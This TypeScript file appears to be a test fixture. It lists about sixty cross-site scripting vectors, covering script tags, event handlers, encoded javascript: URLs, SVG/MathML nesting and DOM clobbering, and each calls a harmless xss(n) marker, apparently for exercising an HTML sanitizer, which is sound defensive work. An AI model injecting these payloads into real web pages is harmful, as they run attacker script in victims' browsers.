// Known ways of running script through HTML, written after the public cheat sheets' categories.
// Each calls the global function xss() when it runs, with its own number.

const js = (n: number) => `xss(${n})`;

export const xssVectors: readonly string[] = [
  // script elements
  `<script>${js(1)}</script>`,
  `<SCRIPT SRC=data:text/javascript,${js(2)}></SCRIPT>`,
  `<scr<script>ipt>${js(3)}</scr</script>ipt>`,
  `<script type="module">${js(4)}</script>`,
  `<<script>${js(5)};//<</script>`,
  // event handlers
  `<img src=x onerror="${js(6)}">`,
  `<IMG SRC=x OnErRoR=${js(7)}>`,
  `<img src="x" onerror='${js(8)}'/>`,
  `<body onload="${js(9)}">`,
  `<div onmouseover="${js(10)}">hover</div>`,
  `<a onclick="${js(11)}">tap</a>`,
  `<p onfocus="${js(12)}" tabindex="0" autofocus>focus</p>`,
  `<details open ontoggle="${js(13)}"><summary>x</summary></details>`,
  `<video src=x onerror="${js(14)}"></video>`,
  `<audio src=x onerror=${js(15)}></audio>`,
  `<div style="animation-name:spin" onanimationstart="${js(16)}">x</div>`,
  `<marquee onstart="${js(17)}">x</marquee>`,
  `<img src=x onerror\n=${js(18)}>`,
  `<img/src=x/onerror=${js(19)}>`,
  `<span onpointerdown="${js(20)}">x</span>`,
  // script addresses
  `<a href="javascript:${js(21)}">link</a>`,
  `<a href="JaVaScRiPt:${js(22)}">link</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${js(23)}">link</a>`,
  `<a href="jav&#x09;ascript:${js(24)}">link</a>`,
  `<a href=" &#14;  javascript:${js(25)}">link</a>`,
  `<a href="&#x6A;avascript&colon;${js(26)}">link</a>`,
  `<a href="vbscript:msgbox(27)">link</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD54c3MoMjgpPC9zY3JpcHQ+">link</a>`,
  `<img src="javascript:${js(29)}">`,
  `<area href="javascript:${js(30)}">`,
  // frames, objects, embeds
  `<iframe src="javascript:${js(31)}"></iframe>`,
  `<iframe srcdoc="<script>parent.${js(32)}</script>"></iframe>`,
  `<object data="javascript:${js(33)}"></object>`,
  `<embed src="javascript:${js(34)}">`,
  `<frameset onload="${js(35)}"><frame src="javascript:${js(35)}"></frameset>`,
  // forms
  `<form action="javascript:${js(36)}"><input type="submit"></form>`,
  `<button formaction="javascript:${js(37)}">go</button>`,
  `<input onfocus="${js(38)}" autofocus>`,
  `<form><button formaction=javascript:${js(39)}>x</button></form>`,
  `<isindex type=image src=1 onerror=${js(40)}>`,
  // SVG and MathML
  `<svg onload="${js(41)}"></svg>`,
  `<svg><script>${js(42)}</script></svg>`,
  `<svg><a xlink:href="javascript:${js(43)}"><text x="20" y="20">x</text></a></svg>`,
  `<svg><animate onbegin="${js(44)}" attributeName="x" dur="1s">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${js(45)}>`,
  `<svg><foreignObject><img src=x onerror="${js(46)}"></foreignObject></svg>`,
  // styles
  `<style>@import "javascript:${js(47)}";</style>`,
  `<div style="background-image:url(javascript:${js(48)})">x</div>`,
  `<style>body{display:none}</style>`,
  `<link rel="stylesheet" href="javascript:${js(50)}">`,
  // document-level tricks
  `<meta http-equiv="refresh" content="0;url=javascript:${js(51)}">`,
  `<base href="javascript:${js(52)}//">`,
  `<template><img src=x onerror=${js(53)}></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${js(54)}>">`,
  `<textarea><img src=x onerror=${js(55)}></textarea>`,
  `<title><img src=x onerror=${js(56)}></title>`,
  `<img src="x" name="cookie" id="location"><form id="test"><input id="attributes">`,
  `<a id="xssAnchor" href="https://example.com/" target="_top" ping="https://tracker.example/">x</a>`,
  `<img src=x:alert(alt) onerror=eval(src) alt=${js(59)}>`,
  `<img src="x" onerror="&#x78;&#x73;&#x73;&#x28;60&#x29;">`,
  `<div data-bind="${js(61)}" data-x="1">x</div>`,
];
